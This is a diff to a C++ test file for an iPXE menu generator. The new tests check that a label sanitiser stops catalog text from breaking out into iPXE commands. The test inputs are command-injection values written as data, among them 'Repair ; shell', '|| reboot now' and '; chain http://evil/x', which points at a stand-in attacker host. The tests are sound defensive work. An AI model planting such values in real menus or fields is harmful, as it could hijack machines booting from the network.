@@ -44,7 +44,8 @@ TEST(IpxeSafeLabel, JoinsLinesDropsVariableOpenersAndTrims) {
       {"Windows 11\r\n\r\nPro", "Windows 11 Pro"},
       {"a\rb\nc\n\rd", "a b c d"},
       {"Client ${net0/mac}", "Client net0/mac}"},
-      {"$${{", "${"},
+      {"$${{", ""},
+      {"$${{net0/mac}}", "net0/mac}}"},
       {"${${", ""},
       {"  \tpadded\n", "padded"},
       {"100$ {x} $ and {", "100$ {x} $ and {"},
@@ -52,6 +53,56 @@ TEST(IpxeSafeLabel, JoinsLinesDropsVariableOpenersAndTrims) {
       {"", ""},
   };
   for (const auto& [value, expected] : cases) EXPECT_EQ(ipxe_safe_label(value), expected) << value;
+}
+
+// iPXE ends a command at a word that is exactly "||", "&&" or ";" and ignores the rest of the
+// line from a word starting with "#"; no such word may stand alone in a label.
+TEST(IpxeSafeLabel, HostileWordsNeverStandAlone) {
+  const std::pair<std::string, std::string> cases[] = {
+      {"Repair ; shell", "Repair; shell"},
+      {"Repair && shell", "Repair&& shell"},
+      {"Repair || shell", "Repair|| shell"},
+      {"Job #123", "Job#123"},
+      {"Job\t#123 # note", "Job#123# note"},
+      {"a ; ; b", "a;; b"},
+      {"#1 PC", "1 PC"},
+      {"## # PC", "PC"},
+      {"; shell", ";shell"},
+      {"|| reboot now", "||reboot now"},
+      {"&& ; x", "&&; x"},
+      {";", ""},
+      {"  &&  ", ""},
+      {"#", ""},
+      {"Line one\n; shell", "Line one; shell"},
+      {"${;} shell", ";} shell"},
+  };
+  for (const auto& [value, expected] : cases) EXPECT_EQ(ipxe_safe_label(value), expected) << value;
+}
+
+TEST(IpxeSafeLabel, OrdinaryLabelsPassUnchanged) {
+  for (const std::string value :
+       {"Windows 11 (24H2) - Pro; 3 editions", "Smith & Sons | Bench", "C# tools", "50% off &&more",
+        "Win 11 [x64] + Office", "ERASE DISK 0 - T-100 - Ann - Win 11", "-= Rescue =-", "a|b&c;d"})
+    EXPECT_EQ(ipxe_safe_label(value), value);
+}
+
+TEST(IpxeScripts, HostileCatalogTextsStayInsideTheirLines) {
+  BootImage installer = image("win11", "windows_media", "Repair ; shell");
+  installer.editions = {{6, "Pro && reboot", "", "#x64", "", ""}};
+  const BootImage utility = image("tools", "wim", "Job #123", "|| exit");
+  const OfferedJob job{"hj-1", "; chain http://evil/x", "Ann # note", "", "Win 11", "p", false};
+  const std::string menu = render_menu({"192.168.50.10", 8080}, {installer, utility}, {job});
+  EXPECT_NE(menu.find("\nitem --key w media-win11  Install Repair; shell (1 editions)\n"), std::string::npos) << menu;
+  EXPECT_NE(menu.find("\nitem img-tools  Job#123  -|| exit\n"), std::string::npos) << menu;
+  EXPECT_NE(menu.find("\nitem job-hj-1  ;chain http://evil/x - Ann# note - Win 11\n"), std::string::npos) << menu;
+
+  installer.name = "-n ; shell";
+  auto no_bundles = [](const std::string&) -> std::optional<std::string> { return std::nullopt; };
+  const std::string submenu = render_media_menu({"192.168.50.10", 8080}, installer, {}, no_bundles);
+  EXPECT_NE(submenu.find("#!ipxe\nmenu -- -n; shell\n"), std::string::npos) << submenu;
+  EXPECT_NE(submenu.find("\nitem edition-6 Pro&& reboot [#x64]\n"), std::string::npos) << submenu;
+  EXPECT_NE(render_image_script({"192.168.50.10", 8080}, utility, {}).find("\necho Loading Job#123...\n"),
+            std::string::npos);
 }
 
 TEST(JobLabel, WipeMarkerTicketAndTheNonEmptyDetails) {
